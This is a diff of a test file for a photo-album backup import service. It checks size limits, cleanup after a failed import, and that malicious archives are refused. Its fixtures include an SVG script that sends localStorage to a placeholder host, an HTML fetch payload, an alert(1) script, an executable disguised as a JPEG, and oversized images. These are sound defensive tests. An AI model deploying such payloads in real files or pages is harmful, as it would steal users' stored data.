@@ -1,7 +1,17 @@
 import { beforeEach, describe, expect, it, vi } from 'vitest';
-import { FakeFileShare, FakeFileSystem, FakePlatform, FakeStore } from '../platform/fakes';
+import {
+  FakeFileShare,
+  FakeFileSystem,
+  FakePictureWriter,
+  FakePlatform,
+  FakeStore,
+  jpegBytes,
+  soundBytes,
+} from '../platform/fakes';
 import { AlbumBackupService } from './album-backup';
-import { BACKUP_LIMITS, BackupRefusal, type RefusalReason } from './backup-format';
+import { BackupRefusal, type RefusalReason } from './backup-format';
+import { checkManifest } from './backup-export';
+import { LIMITS, STORED_PHOTO } from './limits';
 import { CUSTOM_DIRECTORY, PreferenceService, VOICES_DIRECTORY } from './preference.service';
 import {
   copyRecord,
@@ -18,10 +28,8 @@ const DATA = 'file:///data/';
 const PHOTOS = `${DATA}${CUSTOM_DIRECTORY}/`;
 const VOICES = `${DATA}${VOICES_DIRECTORY}/`;
 
-/** Bytes that differ from photo to photo, and that a text round trip would mangle. */
-function bytes(seed: number, length = 3000): Uint8Array {
-  return Uint8Array.from({ length }, (_, i) => (i * 31 + seed * 97 + (i >> 3)) & 0xff);
-}
+/** A photo's bytes that differ from photo to photo, and that a text round trip would mangle. */
+const bytes = (seed: number) => jpegBytes(seed);
 
 const photo = (fileName: string, caption: string, recording?: string): AlbumImage => ({
   key: fileName,
@@ -42,13 +50,13 @@ function customAlbums(record: Preferences): Album[] {
 async function setUp() {
   const files = new FakeFileSystem();
   files.directories.add(DATA).add(PHOTOS).add(VOICES);
-  const put = (dir: string, name: string, seed: number) =>
-    files.files.set(dir + name, new Blob([bytes(seed) as BlobPart]));
-  put(PHOTOS, 'AAAAAAAAAAAA-grandma.jpg', 1);
-  put(PHOTOS, 'BBBBBBBBBBBB-dog.jpg', 2);
-  put(PHOTOS, 'CCCCCCCCCCCC-beach.jpg', 3);
-  put(VOICES, 'grandma.webm', 4);
-  put(VOICES, 'beach.m4a', 5);
+  const put = (dir: string, name: string, data: Uint8Array) =>
+    files.files.set(dir + name, new Blob([data as BlobPart]));
+  put(PHOTOS, 'AAAAAAAAAAAA-grandma.jpg', bytes(1));
+  put(PHOTOS, 'BBBBBBBBBBBB-dog.jpg', bytes(2));
+  put(PHOTOS, 'CCCCCCCCCCCC-beach.jpg', bytes(3));
+  put(VOICES, 'grandma.webm', soundBytes('webm', 4));
+  put(VOICES, 'beach.m4a', soundBytes('m4a', 5));
 
   const record = copyRecord(DEFAULT_PREFERENCES) as Preferences;
   record.albums!.splice(1, 0, {
@@ -73,8 +81,9 @@ async function setUp() {
   const store = new PreferenceService({ file: files, platform: new FakePlatform(), storage });
   await store.startup;
   const share = new FakeFileShare();
-  const service = new AlbumBackupService(store, { files, share });
-  return { files, storage, store, share, service };
+  const pictures = new FakePictureWriter();
+  const service = new AlbumBackupService(store, { files, share, pictures });
+  return { files, storage, store, share, pictures, service };
 }
 
 type World = Awaited<ReturnType<typeof setUp>>;
@@ -93,7 +102,7 @@ async function contentsOf(files: FakeFileSystem, url: string | undefined) {
 async function seen(world: World) {
   const { files, store } = world;
   return Promise.all(
-    customAlbums(store.cachedPreferences.value).map(async (album) => ({
+    customAlbums(store.current).map(async (album) => ({
       label: album.label,
       photos: await Promise.all(
         (album.images ?? []).map(async (image) => ({
@@ -154,7 +163,7 @@ describe('export, then import', () => {
     await world.service.importAlbums(await world.service.open(blob));
     await world.service.importAlbums(await world.service.open(blob));
 
-    const albums = customAlbums(world.store.cachedPreferences.value);
+    const albums = customAlbums(world.store.current);
     expect(albums.map((a) => a.label)).toEqual([
       'Family',
       'Trip',
@@ -172,8 +181,11 @@ describe('export, then import', () => {
     const world = await setUp();
     world.files.files.delete(PHOTOS + 'BBBBBBBBBBBB-dog.jpg');
     world.files.files.delete(VOICES + 'beach.m4a');
-    const family = customAlbums(world.store.cachedPreferences.value)[0]!;
-    family.images!.push({ key: 'test-image', custom: true, caption: 'Test Image!' });
+    const family = customAlbums(world.store.current)[0]!;
+    world.store.updateAlbum(family.name, (album) => ({
+      ...album,
+      images: [...album.images!, { key: 'test-image', custom: true, caption: 'Test Image!' }],
+    }));
 
     const summary = await world.service.exportAlbums();
     expect(summary).toEqual({ albums: 2, photos: 2, recordings: 1, skippedPhotos: 2 });
@@ -217,23 +229,28 @@ describe('export, then import', () => {
       },
       { name: 'photos/', data: '' },
       { name: 'photos/lion.jpg', data: bytes(7), method: 8 },
-      { name: 'voices/lion.aac', data: bytes(8), method: 8 },
+      { name: 'voices/lion.aac', data: soundBytes('aac', 8), method: 8 },
     ];
     await world.service.importAlbums(
       await world.service.open(new Blob([rawZip(entries) as BlobPart])),
     );
     const zoo = (await seen(world)).find((album) => album.label === 'Zoo');
-    expect(zoo?.photos).toEqual([{ caption: 'Lion', picture: bytes(7), voice: bytes(8) }]);
+    expect(zoo?.photos).toEqual([
+      { caption: 'Lion', picture: bytes(7), voice: soundBytes('aac', 8) },
+    ]);
   });
 
   it('backs up a stored record that is odd in places as one that imports', async () => {
     const world = await setUp();
-    const albums = world.store.cachedPreferences.value.albums!;
-    const family = albums.find((a) => a.label === 'Family')!;
-    family.label = { text: 'Family' } as unknown as string;
-    family.images![0].caption = 7 as unknown as string;
-    (family.images as unknown[]).push(null, 'not a photo');
-    albums.find((a) => a.label === 'Trip')!.images = 'none' as unknown as [];
+    world.store.update((current) => {
+      const albums = copyRecord(current).albums!;
+      const family = albums.find((a) => a.label === 'Family')!;
+      family.label = { text: 'Family' } as unknown as string;
+      family.images![0].caption = 7 as unknown as string;
+      (family.images as unknown[]).push(null, 'not a photo');
+      albums.find((a) => a.label === 'Trip')!.images = 'none' as unknown as [];
+      return { ...current, albums };
+    });
     const contents = await world.service.open(await exported(world));
     expect([contents.albums, contents.photos]).toEqual([2, 2]);
     const added = await world.service.importAlbums(contents);
@@ -264,6 +281,18 @@ const manifest = (albums: unknown, extra: object = {}) =>
 const oneAlbum = (path = 'photos/a.jpg', recording?: string) =>
   manifest([{ label: 'A', photos: [{ caption: 'a', photo: path, recording }] }]);
 const jpeg = bytes(9);
+const SVG_WITH_SCRIPT =
+  '<svg xmlns="http://www.w3.org/2000/svg"><script>location="//x/?"+localStorage</script></svg>';
+/** The first bytes of a PNG of the given size: all a decoder reads before it makes room. */
+function pngHead(width: number, height: number): Uint8Array {
+  const head = new Uint8Array(33);
+  head.set([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52]);
+  const view = new DataView(head.buffer);
+  view.setUint32(16, width);
+  view.setUint32(20, height);
+  head.set([8, 6, 0, 0, 0], 24);
+  return head;
+}
 
 type Fixture = [label: string, archive: () => Uint8Array, reason: RefusalReason];
 const fixtures: Fixture[] = [
@@ -402,7 +431,7 @@ const fixtures: Fixture[] = [
     () =>
       rawZip([
         { name: 'manifest.json', data: oneAlbum() },
-        { name: 'photos/a.jpg', data: jpeg, declaredSize: BACKUP_LIMITS.photoBytes + 1 },
+        { name: 'photos/a.jpg', data: jpeg, declaredSize: LIMITS.photoBytes + 1 },
       ]),
     'too-large',
   ],
@@ -413,7 +442,7 @@ const fixtures: Fixture[] = [
         { name: 'manifest.json', data: oneAlbum() },
         {
           name: 'photos/a.jpg',
-          data: new Uint8Array(BACKUP_LIMITS.photoBytes * 2),
+          data: new Uint8Array(LIMITS.photoBytes * 2),
           method: 8,
           declaredSize: 3000,
         },
@@ -426,8 +455,7 @@ const fixtures: Fixture[] = [
       rawZip([
         {
           name: 'manifest.json',
-          data:
-            oneAlbum().slice(0, -1) + ',"pad":"' + ' '.repeat(BACKUP_LIMITS.manifestBytes) + '"}',
+          data: oneAlbum().slice(0, -1) + ',"pad":"' + ' '.repeat(LIMITS.manifestBytes) + '"}',
           method: 8,
         },
         { name: 'photos/a.jpg', data: jpeg },
@@ -439,12 +467,116 @@ const fixtures: Fixture[] = [
     () =>
       rawZip([
         { name: 'manifest.json', data: oneAlbum() },
-        ...Array.from({ length: BACKUP_LIMITS.entries }, (_, i) => ({
+        ...Array.from({ length: LIMITS.entries }, (_, i) => ({
           name: `photos/${i}.jpg`,
           data: '',
         })),
       ]),
     'too-large',
+  ],
+  [
+    'an SVG photo with a script',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum('photos/a.svg') },
+        { name: 'photos/a.svg', data: SVG_WITH_SCRIPT },
+      ]),
+    'not-photo',
+  ],
+  [
+    'the same SVG named .jpg',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum() },
+        { name: 'photos/a.jpg', data: SVG_WITH_SCRIPT },
+      ]),
+    'not-photo',
+  ],
+  [
+    'an HTML page as a photo, after a good one',
+    () =>
+      rawZip([
+        {
+          name: 'manifest.json',
+          data: manifest([
+            {
+              label: 'A',
+              photos: [
+                { caption: 'a', photo: 'photos/a.jpg' },
+                { caption: 'b', photo: 'photos/b.html' },
+              ],
+            },
+          ]),
+        },
+        { name: 'photos/a.jpg', data: jpeg },
+        { name: 'photos/b.html', data: '<!doctype html><script>fetch("//x")</script>' },
+      ]),
+    'not-photo',
+  ],
+  [
+    'a program renamed .jpg',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum() },
+        { name: 'photos/a.jpg', data: Uint8Array.from([0x4d, 0x5a, 0x90, 0, 3, ...jpeg]) },
+      ]),
+    'not-photo',
+  ],
+  [
+    'a PNG of 20000 × 20000 pixels',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum('photos/a.png') },
+        { name: 'photos/a.png', data: pngHead(20_000, 20_000) },
+      ]),
+    'photo-too-large',
+  ],
+  [
+    'a JPEG whose header declares 12000 × 12000 pixels',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum() },
+        { name: 'photos/a.jpg', data: jpegBytes(1, { width: 12_000, height: 12_000 }) },
+      ]),
+    'photo-too-large',
+  ],
+  [
+    'a JPEG header over bytes that do not decode',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum() },
+        { name: 'photos/a.jpg', data: jpegBytes(1, { width: 0, height: 0 }) },
+      ]),
+    'not-photo',
+  ],
+  [
+    'photos of honest zeros, packed tight',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum() },
+        { name: 'photos/a.jpg', data: new Uint8Array(30 * 1024 * 1024), method: 8 },
+      ]),
+    'not-photo',
+  ],
+  [
+    'a recording that is a web page',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum('photos/a.jpg', 'voices/a.webm') },
+        { name: 'photos/a.jpg', data: jpeg },
+        { name: 'voices/a.webm', data: '<html><script>alert(1)</script></html>' },
+      ]),
+    'not-recording',
+  ],
+  [
+    'a recording that is a picture',
+    () =>
+      rawZip([
+        { name: 'manifest.json', data: oneAlbum('photos/a.jpg', 'voices/a.m4a') },
+        { name: 'photos/a.jpg', data: jpeg },
+        { name: 'voices/a.m4a', data: jpeg },
+      ]),
+    'not-recording',
   ],
   [
     'an album list that is empty',
@@ -458,7 +590,7 @@ describe('a backup that cannot be used', () => {
     const [, archive, reason] = args;
     const world = await setUp();
     const files = new Map(world.files.files);
-    const record = JSON.stringify(world.store.cachedPreferences.value);
+    const record = JSON.stringify(world.store.current);
     world.storage.writes.length = 0;
 
     const attempt = world.service
@@ -474,7 +606,7 @@ describe('a backup that cannot be used', () => {
     expect((refusal as BackupRefusal).message).not.toMatch(/zip|manifest|entry|undefined/i);
     expect(world.files.files).toEqual(files);
     expect(world.storage.writes).toEqual([]);
-    expect(JSON.stringify(world.store.cachedPreferences.value)).toBe(record);
+    expect(JSON.stringify(world.store.current)).toBe(record);
   });
 });
 
@@ -505,9 +637,12 @@ describe('a failure part-way through an import', () => {
       (files: FakeFileSystem) => {
         const write = files.writeFile.bind(files);
         let left = 2;
-        vi.spyOn(files, 'writeFile').mockImplementation((dir, name, data) =>
-          left-- > 0 ? write(dir, name, data) : Promise.reject(new Error('No space left')),
-        );
+        // As a browser's storage does when it is full: the file is made, its bytes are not.
+        vi.spyOn(files, 'writeFile').mockImplementation(async (dir, name, data) => {
+          if (left-- > 0) return write(dir, name, data);
+          await write(dir, name, new Blob([]));
+          throw new Error('No space left');
+        });
       },
     ],
   ] as const)('(%s) removes every file it wrote and changes no record', async (...args) => {
@@ -521,8 +656,147 @@ describe('a failure part-way through an import', () => {
     await expect(world.service.importAlbums(contents)).rejects.toMatchObject({ reason });
 
     expect(new Set(world.files.files.keys())).toEqual(before);
-    expect(world.files.removed.filter((url) => url.startsWith(PHOTOS))).toHaveLength(2);
+    // The write that failed is removed too: it may have left an empty or partial file.
+    expect(world.files.removed.filter((url) => url.startsWith(PHOTOS))).toHaveLength(
+      reason === 'failed' ? 3 : 2,
+    );
     expect(world.storage.writes).toEqual([]);
+  });
+});
+
+describe('limits, end to end', () => {
+  /** Text of `length` UTF-16 units that is as hard to carry as text gets. */
+  const hardText = (length: number) =>
+    ('"\\\u0001<b>é😀' + 'x'.repeat(length)).slice(0, length).replace(/[\ud800-\udbff]$/, 'y');
+
+  /** Changes a copy of the first custom album, through the store. */
+  const changeFirst = (world: World, change: (album: Album) => void) =>
+    world.store.updateAlbum(customAlbums(world.store.current)[0]!.name, (album) => {
+      const copy = copyRecord(album);
+      change(copy);
+      return copy;
+    });
+
+  it('an album with the longest label and captions the fields allow exports and imports again', async () => {
+    const world = await setUp();
+    const label = hardText(LIMITS.labelLength);
+    const caption = hardText(LIMITS.captionLength);
+    changeFirst(world, (family) => {
+      family.label = label;
+      for (const image of family.images!) image.caption = caption;
+    });
+    const first = await world.service.importAlbums(await world.service.open(await exported(world)));
+    // Its copy is numbered within the same limit, so it can go round again.
+    const copy = first[0]!.label!;
+    expect(copy).toMatch(/ \(2\)$/);
+    expect(copy.length).toBeLessThanOrEqual(LIMITS.labelLength);
+    expect(label.startsWith(copy.slice(0, -4))).toBe(true);
+    expect(first[0]!.images!.map((i) => i.caption)).toEqual([caption, caption]);
+
+    const again = await world.service.importAlbums(await world.service.open(await exported(world)));
+    expect(again).toHaveLength(4);
+    for (const album of again) expect(album.label!.length).toBeLessThanOrEqual(LIMITS.labelLength);
+    expect(again[2]!.images!.map((i) => i.caption)).toEqual([caption, caption]);
+  });
+
+  it('the most photos, with the longest words and names, make a manifest the import reads', () => {
+    const longName = (prefix: string, i: number) => `${prefix}${i}`.padEnd(255, 'n');
+    const worst = '\u0001'.repeat(LIMITS.captionLength);
+    const perAlbum = LIMITS.photos / LIMITS.albums;
+    const albums = Array.from({ length: LIMITS.albums }, (_, a) => ({
+      label: '\u0001'.repeat(LIMITS.labelLength),
+      photos: Array.from({ length: perAlbum }, (_, p) => ({
+        caption: worst,
+        photo: 'photos/' + longName('p', a * perAlbum + p),
+        recording: 'voices/' + longName('v', a * perAlbum + p),
+      })),
+    }));
+    const manifest = { format: 'pebblo-albums' as const, version: 1, albums };
+    const text = checkManifest(manifest);
+    expect(new TextEncoder().encode(text).length).toBeLessThanOrEqual(LIMITS.manifestBytes);
+    expect(text.length).toBeGreaterThan(30 * 1024 * 1024);
+  });
+
+  it.each([
+    [
+      'a caption one character too long',
+      (a: Album) => (a.images![0]!.caption = 'x'.repeat(LIMITS.captionLength + 1)),
+      /photo's word in "Family" is longer than 1,000/,
+    ],
+    [
+      'a label one character too long',
+      (a: Album) => (a.label = 'x'.repeat(LIMITS.labelLength + 1)),
+      /name of "x{40}" is longer than 200/,
+    ],
+    [
+      'more photos than a backup holds',
+      (a: Album) =>
+        (a.images = Array.from({ length: LIMITS.photos + 1 }, (_, i) => photo(`p${i}.jpg`, ''))),
+      /at most 5,000 photos/,
+    ],
+  ])(
+    'an export the import would refuse (%s) is never made, and says why',
+    async (_, change, message) => {
+      const world = await setUp();
+      changeFirst(world, change);
+      await expect(world.service.exportAlbums()).rejects.toThrow(message);
+      expect(world.share.shared).toEqual([]);
+      expect(world.share.bytesWritten).toBe(0);
+    },
+  );
+
+  it('a photo file larger than an import takes is left out of the export', async () => {
+    const world = await setUp();
+    world.files.files.set(
+      PHOTOS + 'BBBBBBBBBBBB-dog.jpg',
+      new Blob([new Uint8Array(LIMITS.photoBytes + 1)]),
+    );
+    const summary = await world.service.exportAlbums();
+    expect(summary).toMatchObject({ photos: 2, skippedPhotos: 1 });
+    const contents = await world.service.open(world.share.shared[0]!.data);
+    expect(contents.photos).toBe(2);
+  });
+});
+
+describe('what an import stores', () => {
+  it("is the app's own: photos written anew as JPEG, recordings under their real format", async () => {
+    const world = await setUp();
+    const png = pngHead(800, 600);
+    const entries: RawEntry[] = [
+      {
+        name: 'manifest.json',
+        data: manifest([
+          {
+            label: 'Zoo',
+            photos: [
+              { caption: 'Lion', photo: 'photos/lion.png', recording: 'voices/lion.mp3' },
+              { caption: 'Cub', photo: 'photos/cub.jpg', recording: 'voices/cub.webm' },
+            ],
+          },
+        ]),
+      },
+      { name: 'photos/lion.png', data: png },
+      { name: 'photos/cub.jpg', data: bytes(3) },
+      { name: 'voices/lion.mp3', data: soundBytes('ogg', 1) },
+      { name: 'voices/cub.webm', data: soundBytes('aac', 2) },
+    ];
+    const [zoo] = await world.service.importAlbums(
+      await world.service.open(new Blob([rawZip(entries) as BlobPart])),
+    );
+    expect(zoo!.images!.map((i) => [i.fileName, i.recording])).toEqual([
+      [
+        expect.stringMatching(/^[A-Za-z0-9_-]{12}-lion\.jpg$/),
+        expect.stringMatching(/^[A-Za-z0-9_-]{12}-lion\.ogg$/),
+      ],
+      [
+        expect.stringMatching(/^[A-Za-z0-9_-]{12}-cub\.jpg$/),
+        expect.stringMatching(/^[A-Za-z0-9_-]{12}-cub\.aac$/),
+      ],
+    ]);
+    // Every photo went through the writer, to fit the box the app keeps photos in.
+    expect(world.pictures.asked).toEqual([STORED_PHOTO, STORED_PHOTO]);
+    const lion = await contentsOf(world.files, PHOTOS + zoo!.images![0]!.fileName);
+    expect([...lion!.slice(0, 3)]).toEqual([0xff, 0xd8, 0xff]);
   });
 });
 
@@ -543,7 +817,7 @@ describe('labels of imported albums', () => {
     await world.service.importAlbums(
       await world.service.open(new Blob([rawZip(entries) as BlobPart])),
     );
-    expect(customAlbums(world.store.cachedPreferences.value).map((a) => a.label)).toEqual([
+    expect(customAlbums(world.store.current).map((a) => a.label)).toEqual([
       'Family',
       'Trip',
       'Family (2)',
